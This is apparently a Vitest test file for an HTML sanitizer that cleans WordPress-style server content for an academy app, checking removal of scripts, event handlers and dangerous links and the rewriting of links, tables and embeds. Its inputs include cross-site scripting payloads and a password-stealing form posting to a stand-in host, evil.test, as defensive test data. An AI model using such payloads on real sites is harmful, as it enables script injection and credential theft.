import { sanitizeServerHtml, serverHtmlToText } from './sanitize-server-html';

/**
 * Root-relative paths in the cases resolve against this, so /contact comes out with this origin in
 * front. The expected strings of the second table spell the origin out and have to change along
 * with it.
 */
const BASE = 'https://academy.test';

function parse(html: string): HTMLElement {
  // The explicit body tag matters: without it the parser would move a leading style, meta, link or
  // script into the head, where a search below the body would miss it and a removal case would
  // pass by mistake.
  return new DOMParser().parseFromString(`<!doctype html><body>${html}`, 'text/html').body;
}

describe('sanitizeServerHtml', () => {
  // In each case `gone` holds selectors that may match nothing in the output, and the optional
  // `text` is wording that must outlive the removal. The form case loses its fields but keeps the
  // label's "Password"; the four links lose their href while their letters still read "jkvd". The
  // iframe with inline content also lists `a`: it has no src, so it must vanish without the link
  // that other frames leave behind.
  it.each([
    { name: 'a script', html: '<p>a</p><script>alert(1)</script>', gone: ['script'], text: 'a' },
    {
      name: 'an event handler',
      html: '<img src="/x.png" onerror="alert(1)">',
      gone: ['[onerror]'],
    },
    {
      name: 'a form that posts a password elsewhere',
      html:
        '<form action="https://evil.test/steal" method="post"><label>Password</label>' +
        '<input type="password" name="pwd"><button type="submit">Log in</button>' +
        '<textarea>notes</textarea><select><option>x</option></select></form>',
      gone: ['form', 'input', 'button', 'textarea', 'select', 'option', '[action]'],
      text: 'Password',
    },
    {
      name: 'a style sheet',
      html: '<style>ion-toolbar{--background:red}</style><p>b</p>',
      gone: ['style'],
      text: 'b',
    },
    {
      name: 'frames, objects, meta and base',
      html:
        '<object data="/x.pdf"></object><embed src="/x.swf"><meta http-equiv="refresh" ' +
        'content="0;url=https://evil.test"><base href="https://evil.test/"><link rel="stylesheet" href="/s.css">',
      gone: ['object', 'embed', 'meta', 'base', 'link', 'iframe'],
    },
    {
      name: 'an iframe with inline content',
      html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
      gone: ['iframe', 'a', 'script'],
    },
    {
      name: 'javascript:, vbscript: and data: links',
      html:
        '<a href="javascript:alert(1)">j</a><a href=" JaVaScRiPt:alert(1)">k</a>' +
        '<a href="vbscript:x">v</a><a href="data:text/html,<script>alert(1)</script>">d</a>',
      gone: ['[href]'],
      text: 'jkvd',
    },
    {
      name: 'a data: picture that is no picture',
      html: '<img src="data:text/html;base64,PHNjcmlwdD4="><img src="data:image/svg+xml,<svg onload=x>">',
      gone: ['[src]'],
    },
    {
      name: 'fixed, sticky and absolute positioning',
      html:
        '<div style="position:fixed;top:0;color:red">banner</div>' +
        '<div style="position: sticky">s</div><div style="position:absolute">a</div>',
      gone: ['[style*="position"]'],
      text: 'banner',
    },
    {
      name: "the app's own layout classes",
      html: '<div class="ion-page wp-block-group">x</div>',
      gone: ['.ion-page'],
    },
    {
      name: 'svg and math',
      html: '<svg><script>alert(1)</script></svg><math><mi>x</mi></math>',
      gone: ['svg', 'math', 'script'],
    },
  ])('removes $name', ({ html, gone, text }) => {
    const out = parse(sanitizeServerHtml(html, BASE));
    for (const selector of gone) {
      // The selector doubles as the failure message, since one case can check half a dozen of
      // them.
      expect(out.querySelector(selector), selector).toBeNull();
    }
    if (text) {
      expect(out.textContent).toContain(text);
    }
  });

  it.each([
    {
      name: 'realistic block content',
      html:
        '\n<h2 class="wp-block-heading" id="intro">Intro</h2>\n\n<p>We&#8217;re here &#038; there.</p>\n\n' +
        '<ul class="wp-block-list"><li>One</li></ul>\n\n' +
        '<figure class="wp-block-table"><table class="has-fixed-layout"><tbody><tr><td>a</td></tr></tbody></table></figure>',
      out:
        '\n<h2 class="wp-block-heading" id="page-intro">Intro</h2>\n\n<p>We’re here &amp; there.</p>\n\n' +
        '<ul class="wp-block-list"><li>One</li></ul>\n\n' +
        '<figure class="wp-block-table" tabindex="0" role="region" aria-label="Table"><table class="has-fixed-layout"><tbody><tr><td>a</td></tr></tbody></table></figure>',
    },
    {
      name: 'relative and outside links',
      html: '<a href="/contact">c</a><a href="https://other.test/x">o</a>',
      out:
        '<a href="https://academy.test/contact" target="_blank" rel="noopener noreferrer">c</a>' +
        '<a href="https://other.test/x" target="_blank" rel="noopener noreferrer">o</a>',
    },
    {
      name: 'a link that asked for the same view',
      html: '<a href="https://other.test" target="_self" rel="opener">o</a>',
      out: '<a href="https://other.test/" target="_blank" rel="noopener noreferrer">o</a>',
    },
    {
      name: 'phone, mail and anchor links',
      html: '<a href="tel:+441234">t</a><a href="mailto:a@b.test">m</a><a href="#intro">i</a>',
      out: '<a href="tel:+441234">t</a><a href="mailto:a@b.test">m</a><a href="#page-intro">i</a>',
    },
    {
      name: 'pictures with relative sources and srcset',
      html:
        '<img src="/wp-content/uploads/a.jpg" srcset="/wp-content/uploads/a-300.jpg 300w, ' +
        'https://cdn.test/a-1024.jpg 1024w, javascript:x 2x" sizes="(max-width: 300px) 100vw, 300px" ' +
        'loading="lazy" alt="A" width="300" height="200">',
      out:
        '<img src="https://academy.test/wp-content/uploads/a.jpg" srcset="https://academy.test/wp-content/uploads/a-300.jpg 300w, ' +
        'https://cdn.test/a-1024.jpg 1024w" sizes="(max-width: 300px) 100vw, 300px" ' +
        'loading="lazy" alt="A" width="300" height="200">',
    },
    {
      name: 'a bare table, in a box of its own',
      html: '<table><tbody><tr><td>a</td></tr></tbody></table>',
      out: '<div class="table-scroll" tabindex="0" role="region" aria-label="Table"><table><tbody><tr><td>a</td></tr></tbody></table></div>',
    },
    {
      name: 'code, a named region that scrolls; a name of its own is kept',
      html: '<pre><code>a</code></pre><pre aria-label="Shell">b</pre>',
      out:
        '<pre tabindex="0" role="region" aria-label="Code"><code>a</code></pre>' +
        '<pre aria-label="Shell" tabindex="0" role="region">b</pre>',
    },
    {
      name: 'a picture the image cache inlined',
      html: '<img src="data:image/png;base64,iVBORw0KGgo=">',
      out: '<img src="data:image/png;base64,iVBORw0KGgo=">',
    },
    {
      name: 'harmless inline styles',
      html: '<p style="text-align:center;position:relative">c</p>',
      out: '<p style="text-align:center;position:relative">c</p>',
    },
    {
      name: 'a video embed, as a link to what it showed',
      html:
        '<figure class="wp-block-embed is-type-video"><div class="wp-block-embed__wrapper">' +
        '<iframe title="Course intro" src="https://video.test/embed/42?feature=oembed"></iframe>' +
        '</div><figcaption>Watch first</figcaption></figure>',
      out:
        '<figure class="wp-block-embed is-type-video"><div class="wp-block-embed__wrapper">' +
        '<p><a href="https://video.test/embed/42?feature=oembed" class="embed-link" target="_blank" rel="noopener noreferrer">' +
        'Course intro (opens video.test)</a></p></div><figcaption>Watch first</figcaption></figure>',
    },
    {
      name: 'file and label references to ids',
      html: '<a id="f1" href="/x.pdf">X</a><a href="/x.pdf" aria-describedby="f1" download="">Download</a>',
      out:
        '<a id="page-f1" href="https://academy.test/x.pdf" target="_blank" rel="noopener noreferrer">X</a>' +
        '<a href="https://academy.test/x.pdf" aria-describedby="page-f1" download="" target="_blank" rel="noopener noreferrer">Download</a>',
    },
    {
      name: 'unrendered shortcodes',
      html:
        '<p>[contact-form-7 id="12" title=”Contact”]</p><p>[gallery ids="1,2"/]</p>' +
        '<p>[note]Kept text[/note]</p><p>Brackets [like this] stay</p><pre><code>[tag a="1"]</code></pre>',
      out: '<p></p><p></p><p>Kept text</p><p>Brackets [like this] stay</p><pre tabindex="0" role="region" aria-label="Code"><code>[tag a="1"]</code></pre>',
    },
    { name: 'a plain title as it is', html: 'Python: Week 2 (2025)', out: 'Python: Week 2 (2025)' },
    {
      name: 'a plain title without its shortcode',
      html: 'Intro [gallery ids="1"/]',
      out: 'Intro ',
    },
    {
      name: 'a title with entities as it is',
      html: 'Tips &amp; tricks &#8211; 1 > 0',
      out: 'Tips &amp; tricks &#8211; 1 > 0',
    },
  ])('keeps $name', ({ html, out }) => {
    expect(sanitizeServerHtml(html, BASE)).toBe(out);
  });

  it('gives an empty text for an empty page', () => {
    expect(sanitizeServerHtml('', BASE)).toBe('');
  });

  // Covers the parsing as well as the result: markup parsed in the live page could fire its
  // handlers or fetch its pictures before anything had been removed.
  it('runs nothing and loads nothing while it works', async () => {
    const ran = vi.fn();
    // The handler and the script in the markup can only reach a global, so the mock has to hang on
    // the window; the cast is there because the window's type does not know the name.
    (window as unknown as { __ran: () => void }).__ran = ran;
    // The spy records calls and still lets them through. It watches the live document only, where
    // a new img starts loading as soon as it gets a src, even when it is never attached. Elements
    // made in the parser's own document do not count.
    const created = vi.spyOn(document, 'createElement');
    sanitizeServerHtml(
      '<img src="x" onerror="window.__ran()"><script>window.__ran()</script>',
      BASE,
    );
    // A picture's error event arrives later than the call that caused it, so checking at once
    // would pass even if the handler were about to run.
    await new Promise((resolve) => setTimeout(resolve, 20));
    expect(ran).not.toHaveBeenCalled();
    expect(created).not.toHaveBeenCalledWith('img');
    // Puts the real createElement back for the tests that follow.
    created.mockRestore();
  });
});

describe('serverHtmlToText', () => {
  // Escaped markup is text, not a tag: &lt;b&gt; has to read as a literal <b>. The img has no text
  // and leaves nothing, and in "6 < 7" the space after the sign keeps the parser from seeing a
  // tag.
  it.each([
    [
      '<strong>Error:</strong> The password you entered for the email address <strong>a@b.test</strong> is incorrect. <a href="https://academy.test/wp-login.php?action=lostpassword">Lost your password?</a>',
      'Error: The password you entered for the email address a@b.test is incorrect. Lost your password?',
    ],
    ['Don&#8217;t use &lt;b&gt; &#038; co', 'Don\u2019t use <b> & co'],
    ['<img src=x onerror="window.__ran()">Plain', 'Plain'],
    ['Less than 6 < 7', 'Less than 6 < 7'],
  ])('%s reads as %s', (html, text) => {
    expect(serverHtmlToText(html)).toBe(text);
  });
});
